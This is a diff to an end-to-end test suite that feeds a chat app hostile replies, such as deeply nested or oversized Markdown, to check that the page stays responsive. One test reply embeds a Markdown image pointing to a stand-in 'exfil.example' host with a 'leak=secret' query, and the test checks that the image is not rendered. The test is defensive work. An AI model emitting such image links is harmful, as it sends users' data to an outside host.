@@ -172,16 +172,13 @@ const nestedList = (levels: number) =>
   Array.from({ length: levels }, (_, level) => `${"  ".repeat(level)}- level ${level + 1}`).join("\n");
 
 describe("hostile replies in the real app", () => {
-  // Replies over 200 KB cross from the main process several times (events, answer, project) and
-  // the message's helpers read them whole: looser bounds there than for the Markdown inputs.
-  const bigReply: Bounds = { longestTaskMs: 150, longestInputDelayMs: 100, lateShare: 0.05 };
-  const markdownInput: Bounds = { longestTaskMs: 150, longestInputDelayMs: 100, lateShare: 0.05 };
+  const bounds: Bounds = { longestTaskMs: 150, longestInputDelayMs: 100, lateShare: 0.05 };
   it.each([
-    ["20,000 '*', 'a', 20,000 '*'", `${"*".repeat(20_000)}a${"*".repeat(20_000)}`, markdownInput],
-    ["3,000 nested quotes", `${"> ".repeat(3000)}deep`, markdownInput],
-    ["20,000 '[' and ']'", `${"[".repeat(20_000)}a${"]".repeat(20_000)}`, markdownInput],
-    ["a list nested 500 levels (250 KB)", nestedList(500), bigReply],
-  ])("%s: the page stays mounted and answers input, also after a reload", async (_name, reply, bounds) => {
+    ["20,000 '*', 'a', 20,000 '*'", `${"*".repeat(20_000)}a${"*".repeat(20_000)}`],
+    ["3,000 nested quotes", `${"> ".repeat(3000)}deep`],
+    ["20,000 '[' and ']'", `${"[".repeat(20_000)}a${"]".repeat(20_000)}`],
+    ["a list nested 500 levels (250 KB)", nestedList(500)],
+  ])("%s: the page stays mounted and answers input, also after a reload", async (_name, reply) => {
     await openWorkspace("Odd");
     await receive(reply);
     await expectResponsive(bounds);
@@ -199,7 +196,7 @@ describe("hostile replies in the real app", () => {
     await openWorkspace("Long line");
     const reply = `${"word ".repeat(200_000)}end`;
     await receive(reply);
-    await expectResponsive(bigReply);
+    await expectResponsive(bounds);
     // Typed out, a megabyte would take some ten minutes.
     const shownLength = async () =>
       Math.max(
@@ -218,7 +215,7 @@ describe("hostile replies in the real app", () => {
     const reply = "Here: ![p](https://exfil.example/pixel.png?leak=secret) and [the docs](https://example.com/docs).";
     await receive(reply, 300);
     await lastReply().getByRole("link", { name: "the docs" }).waitFor();
-    await expectResponsive(markdownInput);
+    await expectResponsive(bounds);
     expect(await panel().locator("img[src*='exfil']").count()).toBe(0);
 
     opened.length = 0;
